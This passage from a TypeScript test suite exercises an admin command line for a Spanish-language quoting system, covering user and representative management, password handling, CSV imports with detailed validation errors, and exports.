import { spawn } from 'node:child_process';
import { closeSync, existsSync, linkSync, mkdirSync, mkdtempSync, openSync, readdirSync, readFileSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { fileURLToPath } from 'node:url';
import Database from 'better-sqlite3';
import { parse } from 'csv-parse/sync';
import type { FastifyInstance } from 'fastify';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { MXP } from '../db/codes.ts';
import { sql } from '../db/store.ts';
import { quoteDocument } from '../documents/quote-document.ts';
import { DEFAULT_DOCUMENTS } from '../documents/settings.ts';
import { addition, createQuote, itemId, loadQuote } from '../ops/quote-testing.ts';
import { buildServer, storeOf } from '../http/server.ts';
import { call, signIn, testDatabase } from '../testing/support.ts';

const root = fileURLToPath(new URL('../..', import.meta.url));
const dir = mkdtempSync(join(tmpdir(), 'quibra-admin-'));
const dbPath = join(dir, 'quibra.sqlite');
const examples = (kind: string): string => join(root, 'examples', `${kind}.csv`);

interface Run {
  code: number | null;
  stdout: string;
  stderr: string;
}

// The server's database settings: the SQLite file, or the test's PostgreSQL schema.
let settings: Record<string, string> = {};
const adminEnv = (): Record<string, string> => ({ PATH: process.env.PATH ?? '', QUIBRA_DB: dbPath, ...settings });

interface AdminOptions {
  bin?: string;
  env?: Record<string, string>;
  // Standard output as a file opened elsewhere, or a pipe whose reader has gone.
  stdout?: number | 'closed';
}

// The command as an operator types it: npm run admin -- <args>, with the server's settings.
function admin(args: string[], input?: string, options: AdminOptions = {}): Promise<Run> {
  const { bin = 'backoffice/admin/main.ts', env = adminEnv() } = options;
  return new Promise((resolve) => {
    const child = spawn(process.execPath, bin.endsWith('.mjs') ? [bin, ...args] : ['--import', 'tsx', bin, ...args], {
      cwd: root, env, stdio: ['pipe', typeof options.stdout === 'number' ? options.stdout : 'pipe', 'pipe'],
    });
    let stdout = '';
    let stderr = '';
    if (options.stdout === 'closed') child.stdout?.destroy();
    child.stdout?.on('data', (chunk) => void (stdout += chunk));
    child.stderr?.on('data', (chunk) => void (stderr += chunk));
    child.stdin?.end(input ?? '');
    child.on('exit', (code) => resolve({ code, stdout, stderr }));
  });
}

async function succeeds(args: string[], input?: string): Promise<string> {
  const run = await admin(args, input);
  expect(run, run.stderr).toMatchObject({ code: 0, stderr: '' });
  return run.stdout;
}

// The server runs beside the command line on the same database, as in production.
let app: FastifyInstance;
beforeAll(async () => {
  // On SQLite a file, so that the command line opens it too.
  const { databaseUrl } = await testDatabase();
  if (databaseUrl) settings = { DATABASE_URL: databaseUrl };
  app = buildServer({ dbPath, databaseUrl, now: () => Date.parse('2026-03-07T09:05:00') });
  await app.ready();
}, 60_000);
afterAll(async () => {
  await app.close();
  rmSync(dir, { recursive: true, force: true });
});

const store = () => storeOf(app);
const WRONG = { RESULTADO: 0, MENSAJE: 'Usuario o contraseña incorrectos', MENSAJE_EN: 'Incorrect user name or password' };

describe('representatives and users', () => {
  it('adds a representative and a user who then signs in from the app, with the representative\'s data', async () => {
    expect(await succeeds(['reps', 'add', 'V040', '--name', 'Itzel Rentería Ochoa', '--email', 'itzel.renteria@tarvik.com.mx', '--warehouse', '5', '--phone', '477 712 0040']))
      .toContain('V040 added');
    expect(await succeeds(['users', 'add', 'irenteria', '--rep', 'V040'], 'Bajio-Ventas-2026\n')).toContain('irenteria added');

    const { records } = await call(app, 'login.php', { usuario: 'irenteria', psw: 'Bajio-Ventas-2026' });
    const rep = await store().get<{ comisionista_id: number }>(sql`SELECT comisionista_id FROM comisionistas WHERE clave = 'V040'`);
    expect(records[0]).toMatchObject({ RESULTADO: 1, NOMBRE: 'Itzel Rentería Ochoa', COMISIONISTA_ID: rep!.comisionista_id, ALMACEN_ID: 5 });
    expect(await store().get(sql`SELECT psw_hash FROM usuarios WHERE usuario = 'irenteria'`)).toEqual({ psw_hash: expect.stringMatching(/^scrypt\$/) });

    expect(await succeeds(['reps', 'update', 'V040', '--phone', '477 712 0041'])).toContain('V040 changed');
    const reps = await succeeds(['reps', 'list']);
    expect(reps).toMatch(/V040\s+Itzel Rentería Ochoa\s+itzel\.renteria@tarvik\.com\.mx\s+477 712 0041\s+5\s+company\s+1/);
    expect(await succeeds(['users', 'list', '--rep', 'V040'])).toMatch(/irenteria\s+Itzel Rentería Ochoa\s+V040\s+5\s+active/);
  }, 30_000);

  it("signs a representative's users in with its own tax rate, which its quotes' totals use", async () => {
    const login = async () => (await call(app, 'login.php', { usuario: 'demo', psw: 'demo' })).records[0].IVA;
    expect(await login()).toBe(0.16);
    await succeeds(['reps', 'update', 'V011', '--tax-rate', '0.08']);
    try {
      expect(await login()).toBe(0.08);
      const demo = await signIn(app);
      const quote = await createQuote(app, demo, { CANTIDAD: '3', PRECIO: '12.50' });
      expect((await loadQuote(app, demo, quote.COTIZACION_ID as number)).header).toMatchObject({ SUBTOTAL: 37.5, IMPUESTO: 3, TOTAL: 40.5 });
      expect(await succeeds(['reps', 'list'])).toMatch(/V011 .* 0\.08 /);
    } finally {
      await succeeds(['reps', 'update', 'V011', '--tax-rate', 'company']);
    }
    expect(await login()).toBe(0.16);
  }, 30_000);

  it.each([
    ['a taken number', ['reps', 'add', 'V011', '--name', 'X', '--email', 'x@tarvik.mx', '--warehouse', '1'], /V011 already exists/],
    ['an unknown warehouse', ['reps', 'add', 'V041', '--name', 'X', '--email', 'x@tarvik.mx', '--warehouse', '99'], /--warehouse: there is no warehouse "99"; the warehouses are 1, 2, 3, 4, 5, 6, 7, 8 \(see "admin warehouses list"\)/],
    ['a warehouse that is no number', ['users', 'add', 'nuevo', '--rep', 'V011', '--warehouse', 'MTY'], /--warehouse: there is no warehouse "MTY"; the warehouses are 1, 2,/],
    ['a bad e-mail', ['reps', 'update', 'V011', '--email', 'jorge@'], /--email: "jorge@" is not an e-mail address/],
    ['a tax rate with a comma', ['reps', 'update', 'V011', '--tax-rate', '0,08'], /--tax-rate: .*decimal point: 0\.08/],
    ['a password on the command line', ['users', 'add', 'nuevo', '--rep', 'V011', '--password', 'x'], /Unknown option '--password'/],
    ['a short password', ['users', 'add', 'nuevo', '--rep', 'V011'], /at least 8 characters/],
    ['an unknown command', ['reps', 'remove', 'V011'], /no command "reps remove V011"/],
  ])('refuses %s with exit status 1 and changes nothing', async (_case, args, message) => {
    const people = () => store().all(sql`SELECT * FROM comisionistas NATURAL JOIN usuarios ORDER BY usuario_id`);
    const before = await people();
    const run = await admin(args, 'short\n');
    expect(run.code).toBe(1);
    expect(run.stderr).toMatch(message);
    expect(await people()).toEqual(before);
  }, 30_000);

  it('ends a disabled user\'s live session at once and answers its sign-in as a wrong password', async () => {
    await succeeds(['users', 'add', 'temporal', '--rep', 'V012'], 'Occidente-2026\n');
    // The seeded representative's warehouse is the one its user had.
    expect(await succeeds(['users', 'list', '--rep', 'V012'])).toMatch(/temporal\s+María Guadalupe Ibarra Cázares\s+V012\s+4\s+active\n/);
    const session = await signIn(app, 'temporal', 'Occidente-2026');
    const customer = { CLAVE: 'C00103', COMISIONISTA_ID: 12 };
    expect((await call(app, 'clienteespecifico.php', customer, session)).status).toBe(200);

    expect(await succeeds(['users', 'disable', 'temporal'])).toContain('1 open session(s) ended');
    expect((await call(app, 'clienteespecifico.php', customer, session)).status).toBe(401);
    expect((await call(app, 'login.php', { usuario: 'temporal', psw: 'Occidente-2026' })).records).toEqual([WRONG]);
    expect((await call(app, 'login.php', { usuario: 'nadie', psw: 'Occidente-2026' })).records).toEqual([WRONG]);

    await succeeds(['users', 'enable', 'temporal']);
    const again = await signIn(app, 'temporal', 'Occidente-2026');
    expect(await succeeds(['users', 'password', 'temporal'], 'Occidente-2027\n')).toContain('1 open session(s) ended');
    expect((await call(app, 'clienteespecifico.php', customer, again)).status).toBe(401);
    expect((await call(app, 'login.php', { usuario: 'temporal', psw: 'Occidente-2026' })).records).toEqual([WRONG]);
    expect((await call(app, 'login.php', { usuario: 'temporal', psw: 'Occidente-2027' })).records[0].RESULTADO).toBe(1);
  }, 30_000);

  // script(1) gives the command a terminal of its own; each answer is typed once its question shows,
  // as a person would, so nothing could be echoed before the terminal stops echoing.
  it.skipIf(!existsSync('/usr/bin/script'))('asks for a password twice at a terminal, without echo', async () => {
    const command = `${process.execPath} --import tsx backoffice/admin/main.ts users add terminal --rep V013`;
    const child = spawn('/usr/bin/script', ['-qec', command, '/dev/null'], { cwd: root, env: adminEnv() });
    let screen = '';
    const shown = (text: string) => new Promise<void>((resolve) => {
      const look = () => (screen.includes(text) ? resolve() : setTimeout(look, 20));
      look();
    });
    child.stdout.on('data', (chunk) => void (screen += chunk));
    const exited = new Promise((resolve) => child.on('exit', resolve));
    await shown('Password: ');
    child.stdin.write('Centro-Ventas-26\r');
    await shown('Password again: ');
    child.stdin.write('Centro-Ventas-26\r');
    expect(await exited).toBe(0);
    expect(screen).toContain('user terminal added');
    expect(screen).not.toContain('Centro-Ventas-26');
    expect((await call(app, 'login.php', { usuario: 'terminal', psw: 'Centro-Ventas-26' })).records[0].RESULTADO).toBe(1);
  }, 30_000);

  it('lists the warehouses a representative or user can be given', async () => {
    const listed = (await succeeds(['warehouses', 'list'])).trimEnd().split('\n');
    expect(listed[0]).toMatch(/^NUMBER\s+NAME\s+CITY\s+STATE\s+REGION$/);
    expect(listed[1]).toMatch(/^1\s+MONTERREY\s+Monterrey\s+Nuevo León\s+901\b/);
    expect(listed).toHaveLength(9);
  }, 30_000);

  it('keeps the demo accounts\' password with the DEMO_PASSWORD setting', async () => {
    const run = await admin(['users', 'password', 'demo'], 'Otra-Clave-2026\n');
    expect(run).toMatchObject({ code: 1, stderr: expect.stringMatching(/demo account: its password is the DEMO_PASSWORD setting/) });
  }, 30_000);
});

describe('help', () => {
  it.each([
    [[], 1], [['--help'], 0], [['reps', '--help'], 0], [['reps', 'add', '--help'], 0], [['users', 'password', '--help'], 0],
    [['import', 'items', '--help'], 0], [['export', 'orders', '--help'], 0], [['backup', '--help'], 0], [['warehouses', 'list', '--help'], 0],
  ])('admin %j prints its usage', async (args, code) => {
    const run = await admin(args as string[]);
    expect(run.code).toBe(code);
    expect(run.stdout).toMatch(/^usage: /);
  }, 30_000);
});

const item = async (ARTICULO: string, MONEDA_ID = MXP) =>
  (await call(app, 'articuloespecifico.php', { ARTICULO, COMISIONISTA_ID: 11, MONEDA_ID }, await signIn(app))).records[0];
const search = async (DESCRIPCION: string) =>
  (await call(app, 'articuloxdescripcion.php', { DESCRIPCION, COMISIONISTA_ID: 11, MONEDA_ID: MXP }, await signIn(app))).records;

describe('imports', () => {
  it.each([
    ['prices', 'clave: there is no item "VAL-BOLA-1/2-NPT-SS"; a new item is imported from an items file first'],
    ['addresses', 'cliente: there is no customer "C09001"; a new customer is imported from a customers file first'],
  ])('dry-runs the sample %s before the file it depends on: names that file, and says the dry run wrote nothing', async (kind, problem) => {
    const run = await admin(['import', kind, examples(kind), '--dry-run']);
    expect(run).toMatchObject({ code: 1, stdout: '' });
    expect(run.stderr).toContain(`line 2, column ${problem}`);
    expect(run.stderr).toMatch(/problems \(dry run: the file was checked and nothing was written\)\n/);
    expect(run.stderr).not.toContain('imported\n');
  }, 30_000);

  it('loads each sample file, which the app then sees at once, and a second time changes nothing', async () => {
    // Answered, and kept, before the import: the import must replace it.
    expect(await search('valvula sanitaria')).toEqual([{ RESULTADO: 0, MENSAJE: expect.any(String), MENSAJE_EN: expect.any(String) }]);
    // The README's order: each file's dry run passes once the files it names are imported.
    const counts = { items: 3, prices: 4, stock: 4, customers: 2, addresses: 3, contacts: 3 };
    for (const [kind, n] of Object.entries(counts)) {
      expect(await succeeds(['import', kind, examples(kind), '--dry-run'])).toContain(`would be ${n} added, 0 changed, 0 unchanged`);
      expect(await succeeds(['import', kind, examples(kind)])).toContain(`${n} added, 0 changed, 0 unchanged`);
    }

    expect(await item('VAL-BOLA-3/4-NPT-SS')).toMatchObject({
      DESCRIPCION: 'VÁLVULA DE BOLA SANITARIA 3/4 PULG ACERO INOXIDABLE 316', DESCRIPCION_PROVEEDOR: 'BALL VALVE 3/4" NPT, SS 316', UM: 'PZA',
      PRECIO_UNO: 612, PRECIO_TRES: 0, PRECIO_CUATRO: 531, PRECIO_MINIMO: 480, PRECIO_NC: 505, PRECIO_MAXIMO: 765, EXISTENCIAS: 12, TIEMPO_ENTREGA: 3,
    });
    expect((await item('VAL-BOLA-1/2-NPT-SS', 323)).PRECIO_UNO).toBe(27.2);
    expect((await search('valvula sanitaria')).map((r) => r.CLAVE)).toEqual(['VAL-BOLA-1/2-NPT-SS', 'VAL-BOLA-3/4-NPT-SS']);

    const demo = await signIn(app);
    const customer = (await call(app, 'clienteespecifico.php', { CLAVE: 'C09002', COMISIONISTA_ID: 11 }, demo)).records[0];
    expect(customer).toMatchObject({ RESULTADO: 1, NOMBRE: 'Forjas y Maquinados Núñez, S. de R.L. de C.V.', DIAS_CREDITO: 15 });
    const contacts = (await call(app, 'contactos.php', { CLIENTE_ID: customer.CLIENTE_ID as number }, demo)).records[0].CONTACTOS;
    expect(contacts).toEqual([expect.objectContaining({ NOMBRE: 'Martín Núñez', EMAIL: 'martin.nunez@forjasnunez.com.mx', PUESTO: 'Gerente de Planta' })]);
    const quote = await createQuote(app, demo, { CLIENTE_ID: customer.CLIENTE_ID as number, CONDICION_PAGO: '15 Dias de Credito' });
    expect((await loadQuote(app, demo, quote.COTIZACION_ID as number)).address).toEqual([expect.objectContaining({
      DIRECCION: 'Blvd. Isidro López Zertuche', NUMERO: '4410', CIUDAD: 'Ramos Arizpe', ATN: 'Recepción de mercancía',
    })]);

    const version = () => store().get(sql`SELECT cambios FROM catalogo_version`);
    const before = await version();
    for (const [kind, n] of Object.entries(counts)) {
      expect(await succeeds(['import', kind, examples(kind)])).toContain(`0 added, 0 changed, ${n} unchanged`);
    }
    expect(await version()).toEqual(before);
  }, 60_000);

  it('counts what a dry run would change and writes nothing; the real run then changes it', async () => {
    const file = join(dir, 'changes.csv');
    writeFileSync(file, 'clave,descripcion,um\nROD-6205,RODAMIENTO RIGIDO DE BOLAS 6205 ABIERTO SELLO NUEVO,PZA\nNUE-0001,ARTÍCULO NUEVO,PZA\nROD-6205-ZZ,RODAMIENTO RIGIDO DE BOLAS 6205 ZZ,PZA\n');
    const items = () => store().all(sql`SELECT * FROM articulos ORDER BY master_producto_id`);
    const untouched = () => store().get(sql`SELECT tiempo_entrega, ficha_tecnica, familia FROM articulos WHERE clave = 'ROD-6205'`);
    const before = await items();
    const kept = await untouched();
    expect(await succeeds(['import', 'items', file, '--dry-run'])).toContain('would be 1 added, 1 changed, 1 unchanged (dry run: nothing was written)');
    expect(await items()).toEqual(before);
    expect(await succeeds(['import', 'items', file])).toContain('1 added, 1 changed, 1 unchanged');
    expect((await search('sello nuevo')).map((r) => r.CLAVE)).toEqual(['ROD-6205']);
    // Columns the file leaves out keep what the item had.
    expect(await untouched()).toEqual(kept);
  }, 30_000);

  it('writes files longer than one statement takes, changing only what differs, and keeps one main address per customer', async () => {
    const file = join(dir, 'many.csv');
    const codes = Array.from({ length: 1203 }, (_, i) => `LOTE-${String(i).padStart(4, '0')}`);
    writeFileSync(file, ['clave,descripcion,um,familia', ...codes.map((c) => `${c},TORNILLO DE LOTE ${c},PZA,Lote`)].join('\n'));
    expect(await succeeds(['import', 'items', file])).toContain('1203 added, 0 changed, 0 unchanged');
    // Every other item changes its description; the family, left out, stays.
    const renamed = (i: number) => i % 2 === 1;
    writeFileSync(file, ['clave,descripcion,um', ...codes.map((c, i) => `${c},${renamed(i) ? 'TUERCA' : 'TORNILLO'} DE LOTE ${c},PZA`)].join('\n'));
    expect(await succeeds(['import', 'items', file])).toContain('0 added, 601 changed, 602 unchanged');
    const stored = await store().all<{ clave: string; descripcion: string; descripcion_norm: string }>(
      sql`SELECT clave, descripcion, descripcion_norm FROM articulos WHERE familia = 'Lote' ORDER BY clave`);
    expect(stored.map((r) => r.clave)).toEqual(codes);
    expect(stored.filter((r) => r.descripcion.startsWith('TUERCA')).map((r) => r.clave)).toEqual(codes.filter((_, i) => renamed(i)));
    expect(stored.filter((r) => r.descripcion_norm !== r.descripcion)).toEqual([]);

    const mains = () => store().all(sql`SELECT d.clave FROM direcciones_envio d JOIN clientes c ON c.cliente_id = d.cliente_id
      WHERE c.clave = 'C00102' AND d.principal = 1 ORDER BY d.direccion_id`);
    for (const [clave, street] of [['P1', 'Calle Uno'], ['P2', 'Calle Dos']]) {
      writeFileSync(file, `cliente,clave,direccion,principal\nC00102,${clave},${street},1\n`);
      expect(await succeeds(['import', 'addresses', file])).toContain('1 added');
      // The seeded address, which has no code, gives way as well.
      expect(await mains()).toEqual([{ clave }]);
    }
  }, 60_000);

  it('reads a Latin-1 export with semicolons, CRLF and a quoted separator', async () => {
    const file = join(dir, 'latin1.csv');
    writeFileSync(file, Buffer.from('clave;nombre;comisionista;almacen;dias_credito\r\nC09010;"Cerámica Peñasco; Planta 2";V011;1;45\r\n', 'latin1'));
    expect(await succeeds(['import', 'customers', file, '--encoding', 'latin1'])).toContain('1 added');
    const found = (await call(app, 'clienteespecifico.php', { CLAVE: 'C09010', COMISIONISTA_ID: 11 }, await signIn(app))).records[0];
    expect(found).toMatchObject({ NOMBRE: 'Cerámica Peñasco; Planta 2', DIAS_CREDITO: 45 });
  }, 30_000);

  it('keys contacts by their e-mail address in any letter case, as the app does, and stores the file\'s spelling', async () => {
    const file = join(dir, 'contacts.csv');
    const contacts = () => store().all(sql`SELECT k.nombre, k.email FROM contactos k JOIN clientes c ON c.cliente_id = k.cliente_id
      WHERE c.clave = 'C00104' ORDER BY k.contacto_id`);
    const before = await contacts();
    writeFileSync(file, 'cliente,email,nombre\nC00104,Dup@Example.com,Ana\n');
    expect(await succeeds(['import', 'contacts', file])).toContain('1 added, 0 changed');
    writeFileSync(file, 'cliente,email,nombre\nC00104,dup@example.com,Ana María\n');
    expect(await succeeds(['import', 'contacts', file])).toContain('0 added, 1 changed');
    expect(await contacts()).toEqual([...before, { nombre: 'Ana María', email: 'dup@example.com' }]);
    writeFileSync(file, 'cliente,email,nombre\nC00104,dup@example.com,Ana\nC00104,DUP@example.com,Ana\n');
    expect((await admin(['import', 'contacts', file])).stderr).toContain('line 3, column cliente and email: the same cliente and email as line 2');
  }, 30_000);

  it('refuses to run beside another import under way, and takes the place of one whose process is gone', async () => {
    const file = join(dir, 'turn.csv');
    writeFileSync(file, 'clave,descripcion,um\nNUE-0200,TURNO,PZA\n');
    const now = Date.now();
    const held = (latido: number) => store().run(sql`INSERT INTO importacion_en_curso (unica, descripcion, inicio, latido)
      VALUES (1, 'items otro.csv (process 1 on erp)', ${now - 120_000}, ${latido})`);
    await held(now);
    try {
      const run = await admin(['import', 'items', file]);
      expect(run).toMatchObject({ code: 1, stdout: '' });
      expect(run.stderr).toMatch(/another import is under way: items otro\.csv \(process 1 on erp\), since \d\d:\d\d:\d\d; run this one once it has ended \(nothing was imported\)/);
      expect(await store().get(sql`SELECT clave FROM articulos WHERE clave = 'NUE-0200'`)).toBeUndefined();
    } finally {
      await store().run(sql`DELETE FROM importacion_en_curso`);
    }
    await held(now - 90_000);
    expect(await succeeds(['import', 'items', file])).toContain('1 added');
    expect(await store().all(sql`SELECT * FROM importacion_en_curso`)).toEqual([]);
  }, 30_000);

  // A SQLite server of its own in either run: there, one writer at a time holds the whole file.
  it('lets the server answer every write of the phones while a large import is written, between its batches', async () => {
    const file = join(dir, 'load.sqlite');
    const own = buildServer({ dbPath: file });
    await own.ready();
    const items = join(dir, 'load.csv');
    const total = 30_000;
    writeFileSync(items, ['clave,descripcion,um,familia', ...Array.from({ length: total }, (_, i) => `CARGA-${i},CARGA ${i},PZA,Carga`)].join('\n'));
    try {
      const demo = await signIn(own);
      const { cliente_id: customer } = (await storeOf(own).get<{ cliente_id: number }>(sql`SELECT cliente_id FROM clientes WHERE clave = 'C00101'`))!;
      const imported = async () => (await storeOf(own).get<{ n: number }>(sql`SELECT COUNT(*) AS n FROM articulos WHERE familia = 'Carga'`))!.n;
      let done = false;
      const run = admin(['import', 'items', items], undefined, { env: { PATH: process.env.PATH ?? '', QUIBRA_DB: file } }).finally(() => (done = true));
      const answers: Array<{ status: number; result: unknown }> = [];
      const seen = new Set<string>();
      for (let n = 0; !done; n++) {
        const answer = await call(own, 'agregarcontacto.php', { CLIENTE_ID: customer, NOMBRE: `Contacto ${n}`, PUESTO: '', EMAIL: `c${n}@cliente.mx`, TELEFONO: '' }, demo);
        answers.push({ status: answer.status, result: answer.records[0]?.RESULTADO });
        const count = await imported();
        seen.add(count === 0 ? 'none' : count === total ? 'all' : 'part');
        // The store answers without a turn of the event loop: one is given, so the import's exit is heard.
        await new Promise((resolve) => setImmediate(resolve));
      }
      expect(await run).toMatchObject({ code: 0, stdout: expect.stringContaining(`${total} added`) });
      expect(answers.filter((a) => a.status !== 200 || a.result !== 1)).toEqual([]);
      // The phones wrote while the import had written part of its rows.
      expect(seen).toContain('part');
      expect(await imported()).toBe(total);
    } finally {
      await own.close();
    }
  }, 60_000);

  const BOM = '\uFEFF';
  const big = 'x'.repeat(1024 * 1024);
  it.each<[string, string, string | Buffer, string[], string[]?]>([
    ['stock', 'bad values, every one reported', 'clave,almacen,existencia\nROD-6205,99,3\nROD-6205,1,12.5\nNOPE,1,1\nROD-6205,2\nROD-6205,3,1e3\n', [
      'line 2, column almacen: there is no warehouse "99"; the warehouses are 1, 2, 3, 4, 5, 6, 7, 8 (see "admin warehouses list")',
      'line 3, column existencia: "12.5" is not a whole number', 'line 4, column clave: there is no item "NOPE"; a new item is imported from an items file first', 'line 5: has 2 fields where the header has 3', 'line 6, column existencia: "1e3" is not a number',
    ]],
    ['prices', 'a decimal comma, a price out of bounds, an unknown currency', 'clave;moneda;precio_uno;precio_minimo;precio_nc;precio_maximo\nROD-6205;MXP;12,5;10;11;1000000\nROD-6205;EUR;1;1;1;1\nROD-6205;USD;1.005;1;1;0\n', [
      'line 2, column precio_uno: "12,5" has a decimal comma; write it with a decimal point: 12.5', 'line 2, column precio_maximo: 1000000 is above 999999.99',
      'line 3, column moneda: there is no currency (MXP or USD) "EUR"', 'line 4, column precio_uno: 1.005 has more than 2 decimals',
      'line 4, column precio_maximo: 0 must be greater than 0',
    ]],
    ['items', 'a duplicate code and a missing required value', 'clave,descripcion,um\nNUE-0100,UNO,PZA\nNUE-0101,,PZA\nNUE-0100,OTRO,PZA\n', [
      'line 3, column descripcion: is required', 'line 4, column clave: the same clave as line 2',
    ]],
    ['items', 'a missing required column and an unknown one', 'clave,descripción,um\nNUE-0102,UNO,PZA\n', [
      'line 1, column descripción: is not a column of items files', 'line 1, column descripcion: the required column is missing from the header',
    ]],
    ['customers', 'an over-long text after a BOM', `${BOM}clave,nombre,comisionista,almacen\nC09020,Aceros,V011,1\nC09021,${'N'.repeat(151)},V011,1\n`, [
      'line 3, column nombre: is 151 characters long; at most 150',
    ]],
    ['contacts', 'an unknown customer after a quoted line break, with CRLF', 'cliente,email,nombre,puesto\r\nC00101,ana@cliente.mx,Ana,"Compras\r\nPlanta"\r\nC99999,luis@cliente.mx,Luis,\r\n', [
      'line 4, column cliente: there is no customer "C99999"; a new customer is imported from a customers file first',
    ]],
    // Such an address could never be sent a quote: the app's contact form refuses it too.
    ['contacts', 'addresses the app refuses', 'cliente,email,nombre\nC00101,josé@tarvik.mx,José\nC00101,ana@b.c,Ana\n', [
      'line 2, column email: "josé@tarvik.mx" is not an e-mail address', 'line 3, column email: "ana@b.c" is not an e-mail address',
    ]],
    ['items', 'a Latin-1 file with accents', Buffer.from('clave;descripcion;um\nNUE-0103;VÁLVULA;PZA\nNUE-0104;AÑO;PIEZA DE REPUESTO\n', 'latin1'), [
      'line 3, column um: is 17 characters long; at most 10',
    ], ['--encoding', 'latin1']],
    ['items', 'a Latin-1 file read as UTF-8', Buffer.from('clave,descripcion,um\nNUE-0105,VÁLVULA,PZA\n', 'latin1'), [
      'line 2: the file is not UTF-8 text; for an older export try --encoding latin1',
    ]],
    ['addresses', 'two main addresses for one customer', 'cliente,clave,direccion,principal\nC00101,A1,Calle 1,1\nC00101,A2,Calle 2,1\nC00101,A3,Calle 3,2\n', [
      'line 3, column principal: line 2 already gives this customer\'s main address', 'line 4, column principal: "2" must be 0 or 1',
    ]],
    ['items', 'a field of a megabyte', `clave,descripcion,um\nNUE-0106,"${big}",PZA\n`, ['line 2, column descripcion: is 1048576 characters long; at most 200']],
    ['items', 'an empty file', '', ['line 1: the file is empty: it needs a header row']],
    // The app looks codes up in capitals: such an item or customer could never go on a quote.
    ['items', 'a code in lowercase', 'clave,descripcion,um\nadv-lower-1,UNO,PZA\n', [
      'line 2, column clave: "adv-lower-1" has lowercase letters; the app looks codes up in capitals: write it as "ADV-LOWER-1"',
    ]],
    ['stock', 'an item named in lowercase', 'clave,almacen,existencia\nrod-6205,1,3\n', ['line 2, column clave: "rod-6205" has lowercase letters']],
    ['customers', 'control characters', `clave,nombre,comisionista,almacen,telefono\nC09030,Ace\u0000ros,V011,1,81\nC09031,"Aceros\nPlanta",V011,1,81\u001b[2J\nC09032,Bel\u0007,V011,1,\n`, [
      'line 2, column nombre: holds a control character (U+0000) at character 4; no column may hold one',
      'line 3, column nombre: holds a control character (U+000A) at character 7',
      'line 3, column telefono: holds a control character (U+001B) at character 3',
      'line 5, column nombre: holds a control character (U+0007) at character 4',
    ]],
    // One genuine U+FFFD does not hide a byte that is not UTF-8.
    ['items', 'a byte that is not UTF-8 after a replacement character', Buffer.concat([
      Buffer.from('clave,descripcion,um\nNUE-0107,VÁLVULA \uFFFD,PZA\nNUE-0108,V'), Buffer.from([0xc1]), Buffer.from('LVULA,PZA\n'),
    ]), ['line 3: the file is not UTF-8 text; for an older export try --encoding latin1']],
    ['items', 'a UTF-8 file read as Latin-1', 'clave,descripcion,um\nNUE-0109,VÁLVULA,PZA\n', ['the file is UTF-8: leave out --encoding latin1'], ['--encoding', 'latin1']],
    ['items', 'a UTF-16 file', Buffer.from('\uFEFFclave,descripcion,um\r\nNUE-0110,VÁLVULA,PZA\r\n', 'utf16le'), ['the file is UTF-16 ("Unicode text"); save it as UTF-8']],
    // The levels left out of the header are those of the stored row, or none for a new one.
    ['prices', 'a new row with no level', 'clave,moneda,precio_minimo,precio_nc,precio_maximo\nNUE-0001,MXP,10,11,12\n', [
      'line 2, column precio_uno: an item needs at least one price level (precio_uno to precio_cuatro)',
    ]],
    ['prices', 'a minimum above the maximum', 'clave,moneda,precio_minimo,precio_nc,precio_maximo\nROD-6205,MXP,20,15,18.50\n', [
      'line 2, column precio_minimo: the minimum price is above the maximum (20 > 18.5)',
    ]],
  ])('refuses a %s file with %s, by line, and imports nothing', async (kind, _case, content, expected, extra = []) => {
    const file = join(dir, 'bad.csv');
    writeFileSync(file, content);
    const tables = ['articulos', 'precios', 'existencias', 'clientes', 'direcciones_envio', 'contactos'];
    const snapshot = () => Promise.all(tables.map((t) => store().all(sql`SELECT * FROM ${sql.table(t)} ORDER BY 1, 2`)));
    const before = await snapshot();
    const run = await admin(['import', kind, file, ...extra]);
    expect(run.code).toBe(1);
    expect(run.stdout).toBe('');
    expect(run.stderr).toContain('nothing was imported');
    for (const line of expected) expect(run.stderr).toContain(line);
    expect(run.stderr.length).toBeLessThan(2000);
    expect(await snapshot()).toEqual(before);
  }, 30_000);
});

// One session for the tests below (made after the test that changes demo's password): the clock
// stands still, and sign-ins from one address are limited per minute.
let session: Promise<string> | undefined;
const demoSession = (): Promise<string> => (session ??= signIn(app));

describe('an item corrected by an import', () => {
  it('leaves the description and unit of past quotes and orders as they were made, in the app, the export and the quote document', async () => {
    const demo = await demoSession();
    const line = addition(0, { MASTER_PRODUCTO_ID: itemId('COP-L075') });
    const converted = (await createQuote(app, demo, { MASTER_PRODUCTO_ID: line.MASTER_PRODUCTO_ID, PRECIO: line.PRECIO })).COTIZACION_ID as number;
    const open = (await createQuote(app, demo, { MASTER_PRODUCTO_ID: line.MASTER_PRODUCTO_ID, PRECIO: line.PRECIO })).COTIZACION_ID as number;
    const order = (await call(app, 'generapedido.php', {
      COTIZACION_ID: converted, USUARIO_ID: 101, PEDIDO_CLIENTE: 'OC-1', PEDIDO_ALMACEN: '', URGENTE: 0, PEDIDO_COMPLETO: 0,
      MULTA: 0, FECHA_MULTA: '', NO_LICITACION: '', TE_LICITACION: '',
    }, demo)).records[0];
    const { DESCRIPCION, UM } = (await loadQuote(app, demo, open)).lines[0];

    const file = join(dir, 'correction.csv');
    writeFileSync(file, 'clave,descripcion,um\nCOP-L075,COPLE CORREGIDO POR EL ERP,JGO\n');
    expect(await succeeds(['import', 'items', file])).toContain('0 added, 1 changed, 0 unchanged');
    expect((await call(app, 'articuloespecifico.php', { ARTICULO: 'COP-L075', COMISIONISTA_ID: 11, MONEDA_ID: MXP }, demo)).records[0])
      .toMatchObject({ DESCRIPCION: 'COPLE CORREGIDO POR EL ERP', UM: 'JGO' });

    for (const quote of [converted, open]) expect((await loadQuote(app, demo, quote)).lines).toEqual([expect.objectContaining({ DESCRIPCION, UM })]);
    const detail = (await call(app, 'consultaxclavepedidos.php', { PEDIDO_ID: order.PEDIDO_ID as number }, demo)).records[0];
    expect(detail.PARTIDAS).toEqual([expect.objectContaining({ CLAVE: 'COP-L075', DESCRIPCION })]);
    const period = ['--from', '07/03/2026', '--to', '07/03/2026'];
    const exported = async (kind: string, folio: unknown) => (parse(await succeeds(['export', kind, ...period]), { columns: true }) as Array<Record<string, string>>)
      .filter((r) => r.folio === folio).map((r) => r.descripcion);
    expect(await exported('orders', order.FOLIO_PEDIDO)).toEqual([DESCRIPCION]);
    expect(await exported('quotes', (await loadQuote(app, demo, open)).header.FOLIO)).toEqual([DESCRIPCION]);
